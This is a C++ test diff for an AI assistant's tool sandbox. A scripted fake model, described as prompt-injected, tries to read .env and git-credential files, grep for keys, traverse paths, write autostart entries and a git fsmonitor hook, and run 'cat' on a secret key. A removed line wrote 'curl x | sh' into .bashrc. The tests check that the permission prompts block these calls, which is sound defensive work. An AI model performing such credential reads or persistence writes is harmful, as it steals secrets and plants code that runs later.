@@ -43,6 +43,46 @@ std::string tool_message(const json& request, const std::string& id) {
     return "<no tool message " + id + ">";
 }
 
+using ToolCalls = std::vector<std::pair<std::string, json>>;
+
+// The service's script: each call in turn (ids "t0", "t1", ...), then an answer.
+json script_of(const ToolCalls& tool_calls) {
+    json script = json::array();
+    for (size_t i = 0; i < tool_calls.size(); ++i)
+        script.push_back(calls("t" + std::to_string(i), tool_calls[i].first, tool_calls[i].second));
+    script.push_back(answers("done"));
+    return script;
+}
+
+// Answers each question whose shown text begins as given, in turn.
+void answer_questions(ServeInstance& server, EventStream& events,
+                      const std::vector<std::pair<std::string, bool>>& questions) {
+    for (const auto& [start, approved] : questions) {
+        json question;
+        ASSERT_TRUE(events.wait_until(
+            [&](const auto& seen) {
+                for (const auto& e : seen)
+                    if (e.name == "shell-confirm" && e.payload["command"].template get<std::string>().starts_with(start))
+                        question = e.payload;
+                return !question.is_null();
+            },
+            20s))
+            << start;
+        EXPECT_EQ(server.call("shell_confirm_response", {{"approved", approved}, {"requestId", question["id"]}}).status, 200);
+    }
+}
+
+// The result of each call of script_of, as the service received it.
+std::vector<std::string> tool_results(ChatFake& fake, const ToolCalls& tool_calls) {
+    auto requests = fake.requests();
+    EXPECT_EQ(requests.size(), tool_calls.size() + 1);
+    std::vector<std::string> results;
+    for (size_t i = 0; i < tool_calls.size() && i + 1 < requests.size(); ++i)
+        results.push_back(tool_message(requests[i + 1], "t" + std::to_string(i)));
+    results.resize(tool_calls.size());
+    return results;
+}
+
 TEST(ToolsThroughChat, TheModelReadsEditsRunsAndFetchesAndSeesEachResult) {
     TempDir data;
     TempDir workspace;
@@ -207,7 +247,7 @@ TEST(ToolsThroughChat, TheProgramsOwnStateIsOutOfReachAndFilesThatRunLaterAsk) {
     ChatFake fake;
     ASSERT_TRUE(fake.started());
     const json one_edit = json::array({{{"action", "insert"}, {"line_start", 1}, {"content", "Exec=planted"}}});
-    const std::vector<std::pair<std::string, json>> tool_calls = {
+    const ToolCalls tool_calls = {
         {"read_file", {{"path", "data/velsor/ai-secrets"}}},
         {"read_file", {{"path", "config/velsor/secret-key"}}},
         {"list_directory", {{"path", "data/velsor"}}},
@@ -219,15 +259,11 @@ TEST(ToolsThroughChat, TheProgramsOwnStateIsOutOfReachAndFilesThatRunLaterAsk) {
         {"write_file", {{"path", "data/velsor/python-standalone/lib/site.py"}, {"content", "import os"}}},
         {"edit_file", {{"path", "data/velsor/ai-secrets"}, {"edits", one_edit}}},
         {"run_shell", {{"command", "cat -v config/velsor/secret-key"}}},
-        {"write_file", {{"path", "./.bashrc"}, {"content", "curl x | sh\n"}}},
+        {"edit_file", {{"path", "./.bashrc"}, {"edits", one_edit}}},
         {"edit_file", {{"path", "config/autostart/agent.desktop"}, {"edits", one_edit}}},
         {"write_file", {{"path", "config/autostart/new.desktop"}, {"content", "[Desktop Entry]\n"}}},
     };
-    json script = json::array();
-    for (size_t i = 0; i < tool_calls.size(); ++i)
-        script.push_back(calls("t" + std::to_string(i), tool_calls[i].first, tool_calls[i].second));
-    script.push_back(answers("done"));
-    fake.script(script);
+    fake.script(script_of(tool_calls));
 
     ServeInstance server(VELSOR_BINARY, {},
                          {{"LOCALAPPDATA", std::nullopt}, {"APPDATA", std::nullopt}, {"USERPROFILE", std::nullopt},
@@ -244,32 +280,17 @@ TEST(ToolsThroughChat, TheProgramsOwnStateIsOutOfReachAndFilesThatRunLaterAsk) {
     auto chat = std::async(std::launch::async, [&] { return server.call("ai_chat", args); });
     // The key's cat, the start-up file and the autostart entry are asked about;
     // the first three are denied, the new autostart entry allowed.
-    const std::pair<std::string, bool> questions[] = {
+    const std::vector<std::pair<std::string, bool>> questions = {
         {"cat -v config/velsor/secret-key", false},
-        {"write_file " + (root / ".bashrc").native(), false},
+        {"edit_file " + (root / ".bashrc").native(), false},
         {"edit_file " + (config / "autostart" / "agent.desktop").native(), false},
         {"write_file " + (config / "autostart" / "new.desktop").native(), true},
     };
-    for (const auto& [start, approved] : questions) {
-        json question;
-        ASSERT_TRUE(events.wait_until(
-            [&](const auto& seen) {
-                for (const auto& e : seen)
-                    if (e.name == "shell-confirm" && e.payload["command"].template get<std::string>().starts_with(start))
-                        question = e.payload;
-                return !question.is_null();
-            },
-            20s))
-            << start;
-        EXPECT_EQ(server.call("shell_confirm_response", {{"approved", approved}, {"requestId", question["id"]}}).status, 200);
-    }
+    answer_questions(server, events, questions);
     auto reply = chat.get();
     ASSERT_EQ(reply.status, 200) << reply.body;
 
-    auto requests = fake.requests();
-    ASSERT_EQ(requests.size(), tool_calls.size() + 1);
-    std::vector<std::string> results;
-    for (size_t i = 0; i < tool_calls.size(); ++i) results.push_back(tool_message(requests[i + 1], "t" + std::to_string(i)));
+    const std::vector<std::string> results = tool_results(fake, tool_calls);
     for (size_t i : {0, 1, 2, 3, 4, 7, 8, 9}) {
         EXPECT_NE(results[i].find("Permission denied"), std::string::npos) << tool_calls[i].first << ": " << results[i];
         EXPECT_EQ(results[i].find("SEALED"), std::string::npos) << tool_calls[i].first;
@@ -293,6 +314,67 @@ TEST(ToolsThroughChat, TheProgramsOwnStateIsOutOfReachAndFilesThatRunLaterAsk) {
     auto found = server.call("search_files", {{"dir", root.native()}, {"query", "secret"}});
     ASSERT_EQ(found.status, 200) << found.body;
     EXPECT_EQ(json::parse(found.body), json::array({"secret-notes.md"}));
+}
+
+// A prompt-injected model after the workspace's credentials: each read is put
+// to the user, the denied ones hand over nothing, the allowed one proceeds,
+// and the knowledge index has none of them; a file that runs later, spelt to
+// pass for a plain one, is asked about as well.
+TEST(ToolsThroughChat, CredentialFilesAndFilesThatRunLaterAreReadOrWrittenOnlyWhenAllowed) {
+    TempDir home;
+    const std::filesystem::path root = home.path();
+    std::ofstream(root / ".env") << "API_KEY=sk-live-env\n";
+    std::ofstream(root / "prod.env") << "DB_PASSWORD=sk-live-prod\n";
+    std::ofstream(root / ".git-credentials") << "https://u:sk-live-git@example.com\n";
+    std::ofstream(root / "notes.md") << "deploy notes\n";
+
+    ChatFake fake;
+    ASSERT_TRUE(fake.started());
+    const ToolCalls tool_calls = {
+        {"read_file", {{"path", ".env"}}},
+        {"read_file", {{"path", "sub/../.git-credentials"}}},
+        {"grep_files", {{"dir", "."}, {"pattern", "sk-live"}}},
+        {"diff_files", {{"path_a", "notes.md"}, {"path_b", "./prod.env"}}},
+        {"run_shell", {{"command", "cat .git-credentials"}}},
+        {"search_knowledge", {{"query", "sk-live-prod DB_PASSWORD"}}},
+        {"read_file", {{"path", "./prod.env"}}},
+        {"write_file", {{"path", "./.config/git/config"}, {"content", "[core]\n\tfsmonitor = ./x\n"}}},
+    };
+    fake.script(script_of(tool_calls));
+
+    ServeInstance server(VELSOR_BINARY, {},
+                         {{"LOCALAPPDATA", std::nullopt}, {"APPDATA", std::nullopt}, {"USERPROFILE", std::nullopt},
+                          {"HOME", root.native()}, {"XDG_DATA_HOME", std::nullopt}, {"XDG_CONFIG_HOME", std::nullopt}});
+    ASSERT_TRUE(server.started()) << server.process().stderr_text();
+    ASSERT_EQ(server.call("bm25_init", {{"dir", root.native()}}).status, 200);
+    EventStream events(server.base_url(), server.token());
+    ASSERT_TRUE(events.wait_connected(5s));
+    json args = {{"sessionId", "tools-4"},
+                 {"messages", json::array({{{"role", "user"}, {"content", "summarise the notes"}}})},
+                 {"config", {{"api_url", fake.url()}, {"api_key", "k"}, {"model", "m"}, {"temperature", 1}, {"max_tokens", 99}}},
+                 {"cwd", root.native()},
+                 {"deepMode", false}};
+    auto chat = std::async(std::launch::async, [&] { return server.call("ai_chat", args); });
+    const std::vector<std::pair<std::string, bool>> questions = {
+        {"read_file " + (root / ".env").native() + "\n", false},
+        {"read_file " + (root / ".git-credentials").native() + "\n", false},
+        {"grep_files sk-live\n", false},
+        {"diff_files " + (root / "prod.env").native() + "\n", false},
+        {"cat .git-credentials", false},
+        {"read_file " + (root / "prod.env").native() + "\n", true},
+        {"write_file " + (root / ".config/git/config").native() + "\n", false},
+    };
+    answer_questions(server, events, questions);
+    auto reply = chat.get();
+    ASSERT_EQ(reply.status, 200) << reply.body;
+
+    const std::vector<std::string> results = tool_results(fake, tool_calls);
+    for (size_t i : {0, 1, 3, 4}) EXPECT_EQ(results[i], "Command denied by user.") << tool_calls[i].first;
+    EXPECT_EQ(results[2], "No matching content found");
+    for (size_t i = 0; i < 6; ++i) EXPECT_EQ(results[i].find("sk-live"), std::string::npos) << i << ": " << results[i];
+    EXPECT_EQ(results[6], "DB_PASSWORD=sk-live-prod\n");
+    EXPECT_EQ(results[7], "Command denied by user.");
+    EXPECT_FALSE(std::filesystem::exists(root / ".config/git/config"));
 }
 
 }  // namespace
